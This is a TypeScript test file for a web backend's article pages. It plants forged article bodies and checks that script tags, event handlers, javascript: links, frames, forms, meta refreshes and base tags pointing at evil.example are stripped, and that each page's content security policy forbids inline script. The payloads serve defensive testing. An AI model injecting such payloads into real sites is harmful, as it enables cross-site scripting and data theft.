/*
 * Plants article bodies through a test route and checks that the served page has lost everything
 * that could run, while ordinary formatting stays. It then requests the backend's pages and checks
 * that the content security policy of each allows script files but no inline script. `plantedPage`
 * does the planting and the fetching for the article tests.
 */
import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import { Client, useServer } from './helpers.ts';

// What a forged article body could carry; none of it may run on the backend's own article page.
const PLANTED: [string, string][] = [
  [
    'a script element',
    '<p>Sale</p><script>fetch("/dev/outbox").then(r=>r.text()).then(t=>parent.postMessage(t,"*"))</script>',
  ],
  ['an event handler', '<img src="https://img.example/x.png" onerror="fetch(\'/dev/outbox\')">'],
  ['a script address', '<a href="javascript:fetch(\'/dev/outbox\')">Open</a>'],
  ['a frame', '<iframe src="https://evil.example/"></iframe>'],
  ['an svg with a script', '<svg><script>alert(1)</script></svg>'],
  ['a form', '<form action="https://evil.example/"><input name="password"></form>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a base address', '<base href="https://evil.example/">'],
];
/**
 * Matches live markup only: a tag escaped to &lt;script is plain text and passes. The words
 * onerror and javascript: are refused wherever they stand.
 */
const RUNS = /<script|onerror|javascript:|<iframe|<svg|<form|<meta http-equiv|<base/i;

describe("the backend's own pages", () => {
  let c: Client;
  useServer({ faults: true }, (_s, client) => {
    c = client;
  });

  async function plantedPage(content: string): Promise<{ text: string; csp: string }> {
    const planted = await c.send('POST', '/__test/content', {
      news: { title: 'Planted', desc: 'Short', content, date: '2 Jan 2026' },
    });
    assert.equal(planted.status, 200, planted.text);
    // The planted article is taken from the end of the news list, so this relies on the server
    // listing it last.
    const url = (await c.get('/api/v1/get-news')).json.at(-1).url as string;
    const page = await c.get(new URL(url).pathname);
    assert.equal(page.status, 200);
    return { text: page.text, csp: page.headers.get('content-security-policy') ?? '' };
  }

  for (const [what, content] of PLANTED) {
    test(`an article with ${what} is shown sanitised as the app shows it`, async () => {
      // The heading and the paragraph around the planted piece must survive, so dropping the whole
      // article, or all that follows the bad element, fails too.
      const { text } = await plantedPage(`<h2>Heading</h2>${content}<p>After</p>`);
      // The page's own script tags are cut out first, and only in their exact form with a
      // lower-case file name under /assets/. Any other script tag stays in the text and is caught.
      assert.doesNotMatch(text.replace(/<script src="\/assets\/[a-z]+\.js" defer><\/script>/g, ''), RUNS);
      assert.match(text, /<h2>Heading<\/h2>/);
      assert.match(text, /<p>After<\/p>/);
    });
  }

  test('the formatting, links and pictures of an article stay', async () => {
    const { text } = await plantedPage(
      '<p><b>Bold</b> <a href="https://www.tidewell.com.my/">shop</a><img src="https://img.example/a.png" alt="A"></p>',
    );
    // The pieces are matched as one unbroken run, so a changed attribute order or an added
    // attribute fails as well.
    assert.match(
      text,
      /<b>Bold<\/b> <a href="https:\/\/www\.tidewell\.com\.my\/">shop<\/a><img src="https:\/\/img\.example\/a\.png" alt="A">/,
    );
  });

  test('every page is served under a policy that runs no inline script', async () => {
    const paths = [
      '/',
      '/initialize-chat?firstname=A&email=a@b.my&phone=+60123456789',
      '/initialize-chat2?email=a@b.my',
      '/tide-app/user/forgot-password',
      '/redemption',
      '/account-deletion',
      '/submit-ref-form?data=x',
      '/search?q=tap',
      '/collections/all',
      '/pages/about-us',
      '/news/does-not-exist',
      '/dev/outbox',
    ];
    const news = (await c.get('/api/v1/get-news')).json[0].url as string;
    // The address of a real article is known only from the news list, so its path is added here.
    // Page statuses are not compared, so the page for a missing article has to carry the policy
    // too.
    for (const path of [...paths, new URL(news).pathname]) {
      const page = await c.get(path);
      const csp = page.headers.get('content-security-policy') ?? '';
      // default-src governs scripts only when script-src is absent, so it is read second. With
      // "default-src 'self'; script-src 'none'" the result is 'none'. A page with neither gives an
      // empty string and fails the next line.
      const scripts = /(?:^|;)\s*script-src ([^;]*)/.exec(csp)?.[1] ?? /default-src ([^;]*)/.exec(csp)?.[1] ?? '';
      assert.ok(scripts, `${path}: ${csp}`);
      assert.doesNotMatch(scripts, /unsafe-inline|unsafe-eval|\*/, path);
      // and none of them needs one: every script is a file
      for (const tag of page.text.match(/<script[^>]*>/g) ?? []) assert.match(tag, /src="\/assets\//, path);
    }
    // Since the pages load scripts only as files, such a file must be served with a JavaScript
    // type.
    const script = await c.get('/assets/chat.js');
    assert.equal(script.status, 200);
    assert.match(script.headers.get('content-type') ?? '', /javascript/);
  });
});
